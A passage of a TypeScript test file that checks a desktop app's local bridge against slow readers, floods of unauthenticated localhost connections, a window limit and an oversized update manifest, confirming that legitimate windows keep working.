    { timeout: 30_000 },
    async () => {
      await host.host.kept.apply({ set: { big: "y".repeat(400 * 1024) }, remove: [] });
      const slow = await rawWindow(host, "tray");
      const other = await connectTransport(host, "main");
      try {
        // The slow window's socket stops reading; its requests still go out.
        (slow.ws as unknown as { _socket: { pause(): void } })._socket.pause();
        for (let i = 1; i <= 4000; i++) slow.send(i, "kept_load", {});
        await expect.poll(() => host.host.connectedLabels(), { timeout: 20_000 }).toEqual(["main"]);
        await expect(other.invoke("app_version", {})).resolves.toEqual(expect.any(String));
      } finally {
        (slow.ws as unknown as { _socket: { resume(): void } })._socket.resume();
        slow.ws.terminate();
        other.close();
        await host.host.kept.apply({ set: {}, remove: ["big"] });
      }
    },
  );
});

describe("connections that never open a bridge", () => {
  const rawConnect = (port: number) =>
    new Promise<Socket>((resolve, reject) => {
      const s = connect(port, "127.0.0.1", () => resolve(s));
      s.on("error", reject);
    });
  const closedAt = (s: Socket) => new Promise<void>((r) => (s.destroyed ? r() : s.once("close", () => r())));

  it(
    "are closed after the handshake time, a half-sent request too; an open window stays",
    { timeout: 20_000 },
    async () => {
      const host = await startHost({ deps: { bridgeLimits: { handshakeMs: 300 } } });
      const window = await connectTransport(host);
      try {
        const silent = await Promise.all(Array.from({ length: 50 }, () => rawConnect(host.port)));
        const halfSent = await rawConnect(host.port);
        halfSent.write(`GET / HTTP/1.1\r\nHost: 127.0.0.1:${host.port}\r\n`);
        await Promise.all([...silent, halfSent].map(closedAt));
        await new Promise((r) => setTimeout(r, 400));
        expect(host.host.connectedLabels()).toEqual(["main"]);
        await expect(window.invoke("app_version", {})).resolves.toEqual(expect.any(String));
      } finally {
        window.close();
        await host.close();
      }
    },
  );

  it(
    "beyond the cap the oldest are closed, and a new window still opens its bridge",
    { timeout: 30_000 },
    async () => {
      const host = await startHost();
      const window = await connectTransport(host);
      const sockets: Socket[] = [];
      try {
        for (let i = 0; i < 1000; i++) sockets.push(await rawConnect(host.port));
        const open = () => sockets.filter((s) => !s.destroyed).length;
        await expect
          .poll(open, { timeout: 10_000 })
          .toBeLessThanOrEqual(DEFAULT_BRIDGE_LIMITS.maxUnauthenticated);
        const late = await connectTransport(host, "tray");
        await expect(late.invoke("app_version", {})).resolves.toEqual(expect.any(String));
        await expect(window.invoke("app_version", {})).resolves.toEqual(expect.any(String));
        late.close();
      } finally {
        for (const s of sockets) s.destroy();
        window.close();
        await host.close();
      }
    },
  );

  it("no more windows than the limit open a bridge", async () => {
    const host = await startHost({ deps: { bridgeLimits: { maxWindows: 3 } } });
    const windows = await Promise.all([1, 2, 3].map(() => connectTransport(host)));
    try {
      expect(await handshake(host, { protocols: [`${BRIDGE_PROTOCOL_PREFIX}${host.token}`] })).toBe(503);
      windows.pop()!.close();
      await expect.poll(() => host.host.connectedLabels().length).toBe(2);
      expect(await handshake(host, { protocols: [`${BRIDGE_PROTOCOL_PREFIX}${host.token}`] })).toBe("open");
    } finally {
      for (const w of windows) w.close();
      await host.close();
    }
  });
});

describe("an update manifest of 300 MB", () => {
  it.each([
    ["with its length declared", true],
    ["sent without a length", false],
  ])("%s is refused after reading no more than the limit", async (_name, declared) => {
    const TOTAL = 300 * 1024 * 1024;
    const chunk = Buffer.alloc(64 * 1024, 0x20);
    let written = 0;
    let finished = false;
    const server = createServer((_req, res) => {
      res.writeHead(200, {
        "content-type": "application/json",
        ...(declared ? { "content-length": String(TOTAL) } : {}),
      });
      res.write("{");
      const pump = () => {
        while (written < TOTAL && !res.destroyed) {
          written += chunk.length;
          if (!res.write(chunk)) return void res.once("drain", pump);
        }
        finished = !res.destroyed;
        res.end();
      };
      res.on("close", () => void (written = Math.min(written, TOTAL)));
      pump();
    });
    await new Promise<void>((r) => server.listen(0, "127.0.0.1", r));
    const url = `http://127.0.0.1:${(server.address() as AddressInfo).port}/latest.json`;
    const key = generateKeyPairSync("ed25519").publicKey.export({ type: "spki", format: "pem" }).toString();
    const h = await startHost({ updateManifestUrl: url, updatePublicKey: key });
    const t = await connectTransport(h);
    try {
      await expect(t.invoke("check_update", {})).rejects.toThrow("update manifest is too large");
      expect(finished).toBe(false);
      // What was sent before the host hung up: far below the whole, whatever the sockets buffered.
      expect(written).toBeLessThan(16 * 1024 * 1024);
    } finally {
      t.close();
      await h.close();
      server.closeAllConnections();
      await new Promise((r) => server.close(r));
    }
  });
});
